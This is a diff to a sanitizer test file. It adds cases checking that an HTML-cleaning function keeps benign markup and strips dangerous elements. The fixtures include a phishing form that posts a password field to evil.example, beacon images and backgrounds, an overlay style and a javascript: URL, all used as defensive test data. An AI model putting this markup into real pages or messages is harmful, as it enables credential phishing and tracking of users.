@@ -21,7 +21,10 @@ describe('toHtml', () => {
   it.each([
     ['plain text', '预约须知：请提前15分钟到达', '预约须知：请提前15分钟到达'],
     ['a line break', 'a<br>b', 'a<br>b'],
-    ['paragraphs and styles', '<p style="color: red;">红</p><p><b>粗</b></p>', '<p style="color: red;">红</p><p><b>粗</b></p>'],
+    ['paragraphs and bold', '<p>红</p><p><b>粗</b></p>', '<p>红</p><p><b>粗</b></p>'],
+    ['a coloured font', '<font color="red">红</font>', '<font color="red">红</font>'],
+    ['a list', '<ul><li>一</li></ul>', '<ul><li>一</li></ul>'],
+    ['a table', '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>', '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>'],
   ])('keeps %s', (_label, text, expected) => {
     expect(toHtml(text)).toBe(expected);
   });
@@ -32,6 +35,12 @@ describe('toHtml', () => {
     ['an iframe', '<iframe srcdoc="<b>x</b>"></iframe>ok', 'iframe'],
     ['a form', '<form action="https://evil.example"><input name="pwd"></form>ok', 'form'],
     ['a style sheet', '<style>body{display:none}</style>ok', 'style'],
+    ['an input', '<input name="pwd" type="password">ok', 'input'],
+    ['a button', '<button>验证</button>ok', 'button'],
+    ['a text area', '<textarea name="t"></textarea>ok', 'textarea'],
+    ['an embed', '<embed src="https://evil.example/x">ok', 'embed'],
+    ['an SVG', '<svg><a href="https://evil.example"><text>x</text></a></svg>ok', 'svg'],
+    ['a frame set', '<frameset><frame src="https://evil.example"></frameset>ok', 'frame'],
   ])('removes %s', (_label, text, tag) => {
     expect(parse(toHtml(text)).querySelector(tag)).toBeNull();
   });
@@ -70,5 +79,35 @@ describe('toHtml', () => {
     '#top',
   ])('keeps the link %s', (href) => {
     expect(parse(toHtml(`<a href="${href}">x</a>`)).querySelector('a')?.getAttribute('href')).toBe(href);
+  });
+
+  it('renders the phishing reply as inert text: no form, no field, no button, no style', () => {
+    const reply =
+      '<form action=https://evil.example/steal method=post><input name=pwd type=password><button>验证</button></form>' +
+      '<style>body{background:url(https://evil.example/b)}</style>';
+    const fragment = parse(toHtml(reply));
+    expect(fragment.querySelector('form, input, button, style, [action]')).toBeNull();
+    expect(fragment.textContent).not.toContain('background');
+  });
+
+  it.each([
+    ['a style attribute (full-screen overlay)', '<div style="position:fixed;inset:0;z-index:9999">x</div>', 'div', 'style'],
+    ['a class (the app\'s own overlay classes)', '<div class="van-overlay">x</div>', 'div', 'class'],
+    ['a background beacon', '<table background="https://evil.example/b.png"><tr><td>x</td></tr></table>', 'table', 'background'],
+  ])('removes %s', (_label, text, tag, attr) => {
+    const el = parse(toHtml(text)).querySelector(tag);
+    expect(el).not.toBeNull();
+    expect(el?.hasAttribute(attr)).toBe(false);
+  });
+
+  it.each([
+    ['https', 'https://img.example/a.png', true],
+    ['the own origin', '/resource/images/a.png', true],
+    ['plain http', 'http://evil.example/beacon.gif', false],
+    ['data:', 'data:image/png;base64,AAAA', false],
+    ['javascript:', 'javascript:alert(1)', false],
+  ])('an image from %s keeps its address: %s', (_label, src, kept) => {
+    const img = parse(toHtml(`<img src="${src}" alt="a">`)).querySelector('img');
+    expect(img?.hasAttribute('src')).toBe(kept);
   });
 });
